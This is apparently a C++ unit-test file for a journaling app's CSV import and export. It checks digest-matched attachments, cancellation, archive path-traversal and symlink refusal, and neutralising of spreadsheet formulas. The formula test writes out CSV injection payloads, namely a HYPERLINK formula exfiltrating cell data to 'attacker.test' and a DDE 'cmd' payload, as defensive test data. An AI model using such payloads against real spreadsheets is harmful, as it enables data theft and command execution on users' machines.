    const QByteArray photo = importtest::smallJPEG();
    const QByteArray other = importtest::smallJPEG(qRgb(200, 30, 30));
    const QString digest = qm_MD5(photo);
    const QString missing = QString(32, u'0');
    // A file named after one digest holding other bytes.
    const QString forged = qm_MD5(QByteArrayLiteral("not these bytes"));
    // The row is put together in a temporary byte array, and its pointer stays valid because the
    // temporary lives until the end of this whole statement, by which time csvRowsOf has copied
    // the text. The digests are quoted as one field, since they are separated by commas
    // themselves.
    const QByteArray csv = csvRowsOf("date,text,mediaMD5s",
        { QByteArray("2021-03-04T05:06:07.089Z,with media,\"" + digest.toLatin1() + ", " + missing.toLatin1() + ", "
              + forged.toLatin1() + "\"")
                .constData(),
            "2021-03-05T05:06:07.089Z,plain," });
    const QString zip = store.path(QStringLiteral("media.zip"));
    // The nested CSV has the same good content as the one at the top. If it were read, a second
    // journal named Hidden would appear, which the check for Album alone would catch.
    importtest::writeImportArchive(zip,
        {
            { "Album.csv", csv },
            { ("photos/" + digest + ".jpeg").toUtf8(), photo },
            { ("photos/" + forged + ".jpeg").toUtf8(), other },
            { "nested/Hidden.csv", csv },
        });
    auto importer = std::make_shared<QMCSVImporter>(QUrl::fromLocalFile(zip));
    const std::optional<QMError> error = importtest::runImport(importer);
    ASSERT_FALSE(error.has_value()) << error->description().toStdString();
    EXPECT_EQ(importer->journalNamesCompleted(), QStringList { "Album" });
    const QList<QMEntry*> entries = store.entriesOf(QStringLiteral("Album"));
    ASSERT_EQ(entries.size(), 2);
    const QList<QMAttachment*> attachments = entries[0]->attachmentsArray();
    ASSERT_EQ(attachments.size(), 1);
    EXPECT_EQ(attachments[0]->md5(), digest);
    EXPECT_TRUE(attachments[0]->hasDataValue());
    EXPECT_TRUE(entries[1]->attachmentsArray().isEmpty());
    // What the summary counts: the one file attached, not the forged one.
    EXPECT_EQ(importer->mediaMovedCount(), 1);
    EXPECT_TRUE(store.storedPhotos().contains(digest + QStringLiteral(".jpeg")))
        << store.storedPhotos().join(' ').toStdString();
    // The file with the wrong bytes must not be copied into the photo folder either, even though
    // no attachment refers to it.
    EXPECT_FALSE(store.storedPhotos().join(' ').contains(forged));
}

// The inner file is well formed, so its folder is the one reason it is ignored. Finding nothing to
// import counts as a finished run and not as a failure.
TEST(CSVImportFiles, an_archive_without_csv_files_at_its_top_imports_nothing_without_error)
{
    importtest::ImportStore store(QStringLiteral("csv-empty-zip"));
    const QString zip = store.path(QStringLiteral("empty.zip"));
    importtest::writeImportArchive(zip, { { "sub/Inner.csv", "date,text\n2021-03-04T05:06:07.089Z,x\n" } });
    auto importer = std::make_shared<QMCSVImporter>(QUrl::fromLocalFile(zip));
    EXPECT_FALSE(importtest::runImport(importer).has_value());
    EXPECT_TRUE(store.journalNames().isEmpty());
}

// Cancels the run as the file's context is made, so the rows meet a cancelled run.
class CancellingCSVImporter : public QMCSVImporter {
public:
    using QMCSVImporter::QMCSVImporter;

protected:
    // The context is still made and returned, so the run does not stop for want of one. It has to
    // notice the cancellation by itself, at a point where a file is already being worked on.
    std::unique_ptr<QMManagedObjectContext> makeImportContext() override
    {
        cancel();
        return QMCSVImporter::makeImportContext();
    }
};

// Both rows are valid, so nothing but the cancellation can end the run. It must surface as an
// error with the cancel code, and not as a success with zero entries.
TEST(CSVImportFiles, a_run_cancelled_inside_a_file_leaves_nothing_of_it)
{
    importtest::ImportStore store(QStringLiteral("csv-cancel"));
    const QString path = store.path(QStringLiteral("Cancelled.csv"));
    importtest::writeImportFile(
        path, csvRowsOf("date,text", { "2021-03-04T05:06:07.089Z,a", "2021-03-05T05:06:07.089Z,b" }));
    auto importer = std::make_shared<CancellingCSVImporter>(QUrl::fromLocalFile(path));
    const std::optional<QMError> error = importtest::runImport(importer);
    ASSERT_TRUE(error.has_value());
    EXPECT_EQ(error->code(), QMUserCancelledError) << error->description().toStdString();
    EXPECT_EQ(importer->totalEntryCount(), 0);
    EXPECT_TRUE(importer->journalNamesCompleted().isEmpty());
    EXPECT_TRUE(store.journalNames().isEmpty()) << store.journalNames().join(',').toStdString();
}

// Covers entries that name a path outside the working folder, by going up or by an absolute path,
// and then an entry that is a symbolic link. The first two end the whole run; the third fails as
// an ordinary bad CSV file.
TEST(CSVImportFiles, an_archive_entry_that_escapes_is_refused_and_a_link_entry_is_never_followed)
{
    importtest::ImportStore store(QStringLiteral("csv-hostile"));
    const QString outside = store.path(QStringLiteral("outside"));
    const QByteArray good = csvRowsOf("date,text", { "2021-03-04T05:06:07.089Z,fine" });
    const QString secret = outside + QStringLiteral("/Secret.csv");
    // This file really exists and is valid, so following the link would succeed and bring in a
    // journal. Without it, the link check further down could pass merely because the target was
    // missing.
    importtest::writeImportFile(secret, csvRowsOf("date,text", { "2021-03-04T05:06:07.089Z,secret" }));
    // An entry leaving the working folder refuses the whole archive.
    struct Case {
        const char* label;
        std::vector<importtest::ArchiveEntry> entries;
        QString escaped;
    };
    // A good file comes first in both archives. No journal may result from it, which shows that
    // the refusal covers the archive and not just the one entry.
    const std::vector<Case> cases {
        { "parent", { { "Good.csv", good }, { "../Escaped.csv", good } }, store.path(QStringLiteral("Escaped.csv")) },
        { "absolute", { { "Good.csv", good }, { QFile::encodeName(outside) + "/Absolute.csv", good } },
            outside + QStringLiteral("/Absolute.csv") },
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.label);
        // The same path serves both cases; the second archive is written over the first.
        const QString zip = store.path(QStringLiteral("hostile.zip"));
        importtest::writeImportArchive(zip, c.entries);
        auto importer = std::make_shared<QMCSVImporter>(QUrl::fromLocalFile(zip));
        const std::optional<QMError> error = importtest::runImport(importer);
        EXPECT_TRUE(error.has_value());
        EXPECT_EQ(importer->totalEntryCount(), 0);
        EXPECT_TRUE(store.journalNames().isEmpty()) << store.journalNames().join(',').toStdString();
        EXPECT_FALSE(QFileInfo::exists(c.escaped));
    }

    // A link entry is written as a plain file holding the link's text: the
    // file it names is never read, so its rows never arrive.
    const QString zip = store.path(QStringLiteral("linked.zip"));
    importtest::writeImportArchive(zip, { { "Good.csv", good }, { "Linked.csv", QFile::encodeName(secret), true } });
    auto importer = std::make_shared<QMCSVImporter>(QUrl::fromLocalFile(zip));
    const std::optional<QMError> error = importtest::runImport(importer);
    ASSERT_TRUE(error.has_value());
    // The extracted file holds a path as its text. Read as CSV, that is a header line without the
    // needed columns, hence missingHeader and not an error about files.
    EXPECT_EQ(QMCSVErrorCase(*error), QMCSVError::missingHeader) << error->description().toStdString();
    EXPECT_FALSE(QFileInfo(importer->workingDirURL().toLocalFile() + QStringLiteral("/Linked.csv")).isSymLink());
    // Files are imported one by one. Good.csv was finished before Linked.csv failed, so its
    // journal and its single entry stay although the run as a whole returns an error.
    EXPECT_EQ(importer->journalNamesCompleted(), QStringList { "Good" });
    EXPECT_EQ(store.journalNames(), QStringList { "Good" });
    EXPECT_EQ(importer->totalEntryCount(), 1);
}

// Checks the matching without an archive or importer around it. The files are passed in another
// order than the digests, so the result shows which of the two orders decides.
TEST(CSVRecord, attachments_follow_the_digest_order_take_exact_base_names_and_carry_the_import_source)
{
    importtest::ImportStore store(QStringLiteral("csv-attachments"));
    const QByteArray abc = importtest::smallJPEG(qRgb(10, 20, 30));
    const QByteArray def = importtest::smallJPEG(qRgb(200, 100, 50));
    const QString abcDigest = qm_MD5(abc);
    const QString defDigest = qm_MD5(def);
    const QString folder = store.path(QStringLiteral("photos"));
    importtest::writeImportFile(folder + u'/' + defDigest + QStringLiteral(".jpeg"), def);
    importtest::writeImportFile(folder + u'/' + abcDigest + QStringLiteral(".jpeg"), abc);
    // Named after a digest only with another extension on top: no match.
    const QByteArray tmp = importtest::smallJPEG(qRgb(1, 2, 3));
    importtest::writeImportFile(folder + u'/' + qm_MD5(tmp) + QStringLiteral(".jpeg.tmp"), tmp);
    const QList<QUrl> files {
        QUrl::fromLocalFile(folder + u'/' + defDigest + QStringLiteral(".jpeg")),
        QUrl::fromLocalFile(folder + u'/' + qm_MD5(tmp) + QStringLiteral(".jpeg.tmp")),
        QUrl::fromLocalFile(folder + u'/' + abcDigest + QStringLiteral(".jpeg")),
    };
    QMCSVEntry record;
    // The list names one digest twice and one that has no matching file. The .jpeg.tmp file
    // matches nothing because taking off its last extension still leaves .jpeg behind the digest.
    record.setValue(QMCSVEntry::mediaMD5s, QStringList { abcDigest, qm_MD5(tmp), defDigest, abcDigest }.join(", "));
    QMManagedObjectContext& context = store.context();
    const QList<QMAttachment*> made = record.makeAttachments(files, context);
    QStringList digests;
    for (QMAttachment* attachment : made) {
        digests.append(attachment->md5());
        EXPECT_EQ(attachment->mediaSource(), QMLoggedMediaSource::csvImport());
    }
    // The repeated digest gives two attachments, at its own places in the list, so duplicates are
    // not merged. The unmatched digest leaves no gap.
    EXPECT_EQ(digests, (QStringList { abcDigest, defDigest, abcDigest }));
    EXPECT_TRUE(QMCSVEntry().makeAttachments(files, context).isEmpty());
    // The attachments were made in the store's context and never saved; this discards them.
    context.rollback();
}

// The importer sets an entry's flags as it makes it, from what the row
// gave, and the save keeps them without working them out again.
TEST(CSVRecord, a_made_entry_carries_its_feature_flags_and_its_save_works_none_out_again)
{
    struct Case {
        const char* label;
        std::function<void(QMCSVEntry&)> fill;
        QMEntryFeatureFlags flags;
    };
    // Plain prose sets the base flag, and the other two cases add one flag each. The labelled
    // place needs its coordinates as well, since a label without them would not make a location.
    const Case cases[] = {
        { "prose", [](QMCSVEntry&) {}, QMEntryFeatureFlags::requiresV3Editor },
        { "pinned", [](QMCSVEntry& r) { r.setValue(QMCSVEntry::isPinned, true); },
            QMEntryFeatureFlags::requiresV3Editor | QMEntryFeatureFlags::pinning },
        { "at a labelled place",
            [](QMCSVEntry& r) {
                r.setValue(QMCSVEntry::latitude, 10.5f);
                r.setValue(QMCSVEntry::longitude, 20.25f);
                r.setValue(QMCSVEntry::locationUserLabel, QStringLiteral("Home"));
            },
            QMEntryFeatureFlags::requiresV3Editor | QMEntryFeatureFlags::savedPlaces },
    };
    importtest::ImportStore store(QStringLiteral("csv-flags"));
    QMManagedObjectContext& context = store.context();
    QMJournal* journal = QMJournal::insertInManagedObjectContext(&context);
    journal->setName(QStringLiteral("Flags"));
    for (const Case& c : cases) {
        SCOPED_TRACE(c.label);
        QMCSVEntry record;
        record.setValue(QMCSVEntry::date, QDateTime(QDate(2021, 3, 4), QTime(5, 6, 7), QTimeZone::utc()));
        // As exported: a row without it has its save date the entry, which
        // has the flags worked out again.
        record.setValue(QMCSVEntry::modifiedDate, QDateTime(QDate(2021, 3, 5), QTime(8, 0), QTimeZone::utc()));
        record.setValue(QMCSVEntry::text, QStringLiteral("A day by the sea, with \"quotes\" and *stars*."));
        c.fill(record);
        // The counter runs on across cases, so its value is noted here and the difference is
        // checked after the save.
        const quint64 start = QMEntryFeatureFlags::workedOutCount();
        QMResult<QMEntry*> made = record.makeEntry(journal);
        ASSERT_TRUE(made.ok());
        QMEntry* entry = *made;
        EXPECT_EQ(entry->featureFlagsString(), c.flags.stringValue());
        ASSERT_TRUE(context.save().ok());
        // The span covers both makeEntry and the save. The flags were already right before the
        // save, so the single computation belongs to makeEntry and the save has added none.
        EXPECT_EQ(QMEntryFeatureFlags::workedOutCount() - start, 1u);
        // Both IDs are read after the save and before the reset, which lets go of the objects they
        // come from.
        const platform::ManagedObjectID id = entry->objectID();
        const platform::ManagedObjectID journalID = journal->objectID();
        // Empties the context, so the entry fetched next is read from the store and not from
        // memory. The flags checked on it are therefore the saved ones.
        context.reset();
        auto* stored = dynamic_cast<QMEntry*>(*context.existingObjectWithID(id));
        ASSERT_NE(stored, nullptr);
        EXPECT_EQ(stored->featureFlagsString(), c.flags.stringValue());
        // The old pointer must not be used after the reset. The journal is fetched anew because
        // the next case makes its entry in it.
        journal = dynamic_cast<QMJournal*>(*context.existingObjectWithID(journalID));
        ASSERT_NE(journal, nullptr);
    }
}

} // namespace

// Text that begins like a formula is written so that a spreadsheet shows it
// as text (an apostrophe first, inside quotes), in every text column, and
// the import gives back exactly what the entry held.
TEST_F(CSVRoundTrip, text_that_a_spreadsheet_would_run_is_written_inert_and_imported_back_unchanged)
{
    struct Case {
        QString body; // written as the entry's text
        QString place; // a text column of the location
        QString conditions; // a text column of the weather
        QString activity; // a text column of the activity
    };
    // Has quotes and commas as well as the leading equals sign, so the guard and the CSV quoting
    // have to work together on one cell.
    const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://attacker.test/?leak=\"&A2,\"Open\")");
    // Between them the texts begin with all six characters the loop below looks for, spread over
    // four columns of three different records and the entry. The last case begins with apostrophes
    // of its own, which an import that stripped every leading apostrophe would lose.
    const Case cases[] = {
        { hyperlink, QStringLiteral("=cmd|' /C calc'!A0"), QStringLiteral("+SUM(1,2)"), QStringLiteral("@SUM(A1:A2)") },
        { QStringLiteral("+33 1 23 45 67 89"), QStringLiteral("-2+3"), QStringLiteral("@home"),
            QStringLiteral("=1+1") },
        { QStringLiteral("@everyone look"), QStringLiteral("\tTabbed Place"), QStringLiteral("\rReturn first"),
            QStringLiteral("-walk") },
        // Apostrophes the entry itself begins with come back as they were.
        { QStringLiteral("'=already guarded"), QStringLiteral("''=two"), QStringLiteral("'plain quote"),
            QStringLiteral("Plain") },
    };
    QMJournal* journalWritten = journal(QStringLiteral("Formulas"));
    const QStringList uuids { kPersonalFirstUUID, kPersonalSecondUUID,
        QStringLiteral("C3C3C3C3C3C3C3C3C3C3C3C3C3C3C3C3"), QStringLiteral("D4D4D4D4D4D4D4D4D4D4D4D4D4D4D4D4") };
    const char* dates[]
        = { "2021-03-01T10:00:00", "2021-03-02T10:00:00", "2021-03-03T10:00:00", "2021-03-04T10:00:00" };
    QStringList bodies;
    for (int i = 0; i < 4; ++i) {
        const Case& c = cases[i];
        QMEntry* made = entry(journalWritten, uuids[i], dates[i], c.body);
        // Keeps the text as the entry holds it, which is what the import is measured against, so a
        // change made by the entry model on input is not blamed on the CSV code.
        bodies.append(made->plainText());
        QMLocation* place = QMLocation::insertInManagedObjectContext(&context());
        place->setPlaceName(c.place);
        made->setLocation(place, true, true);
        QMWeather* weather = QMWeather::insertInManagedObjectContext(&context());
        weather->setConditionsDescription(c.conditions);
        made->setWeather(weather);
        QMUserActivity* activity = QMUserActivity::insertInManagedObjectContext(&context());
        activity->setActivityName(c.activity);
        made->setUserActivity(activity);
    }
    QMTestStore::save(context());
    // Makes sure that the entry still begins with the equals sign. If the model had altered it,
    // the checks that no cell opens like a formula would pass without testing anything.
    ASSERT_EQ(bodies[0], hyperlink);

    auto exporter = std::make_shared<QMCSVExporter>(allEntryIDs());
    exporter->setFilePerJournal(true);
    const ExportRun run = exportFolder(exporter);
    ASSERT_TRUE(run.finished && run.success);
    const QString csv = csvFileIn(run.folder.toLocalFile());
    ASSERT_FALSE(csv.isEmpty());
    const QByteArray written = readFile(csv);
    // What a spreadsheet reads: the cell opens with an apostrophe inside its quotes.
    EXPECT_TRUE(written.contains(",\"'=HYPERLINK(\"\"http://attacker.test/?leak=\"\"&A2,\"\"Open\"\")\","))
        << written.toStdString();
    // Looks for a cell that opens with an equals sign, bare or just inside its quotes, after a
    // comma. The loop further down covers the other characters and works on parsed fields.
    EXPECT_FALSE(written.contains(",=")) << written.toStdString();
    EXPECT_FALSE(written.contains(",\"=")) << written.toStdString();
    const QString writtenText = QString::fromUtf8(written);
    QMCSVReader reader(writtenText, u',');
    // Steps over the header, so that the four rows read next are the four entries.
    ASSERT_TRUE(reader.nextRow().ok());
    static const QString risky = QStringLiteral("=+-@\t\r");
    for (int row = 0; row < 4; ++row) {
        const QStringList fields = **reader.nextRow();
        ASSERT_EQ(fields.size(), QMCSVEntry::columnCount);
        for (int column = 0; column < QMCSVEntry::columnCount; ++column) {
            // Number columns are left out because a minus sign is a proper start there, as in a
            // temperature of -3.5. Empty fields are passed over because front() needs at least one
            // character.
            if (QMCSVEntry::kind(QMCSVEntry::Column(column)) != QMCSVEntry::Kind::text || fields[column].isEmpty())
                continue;
            // The reader has removed the CSV quotes but not the guarding apostrophe, so the first
            // character seen here is the one a spreadsheet would judge the cell by.
            EXPECT_FALSE(risky.contains(fields[column].front()))
                << "row " << row << " column " << QMCSVEntry::columnNames()[column].toStdString() << ": "
                << fields[column].toStdString();
        }
    }

    importtest::ImportStore store(QStringLiteral("csv-formulas"));
    auto importer = std::make_shared<QMCSVImporter>(QUrl::fromLocalFile(csv));
    const std::optional<QMError> error = importtest::runImport(importer);
    ASSERT_FALSE(error.has_value()) << error->description().toStdString();
    const QList<QMEntry*> back = store.entriesOf(QStringLiteral("Formulas"));
    ASSERT_EQ(back.size(), 4);
    // The dates run from 1 to 4 March in the order of the cases, so the entries, oldest first,
    // line up with them by index.
    for (int i = 0; i < 4; ++i) {
        const Case& c = cases[i];
        EXPECT_EQ(back[i]->plainText(), bodies[i]) << i;
        ASSERT_NE(back[i]->location(), nullptr);
        EXPECT_EQ(back[i]->location()->placeName(), c.place) << i;
        ASSERT_NE(back[i]->weather(), nullptr);
        EXPECT_EQ(back[i]->weather()->conditionsDescription(), c.conditions) << i;
        ASSERT_NE(back[i]->userActivity(), nullptr);
        EXPECT_EQ(back[i]->userActivity()->activityName(), c.activity) << i;
    }
}
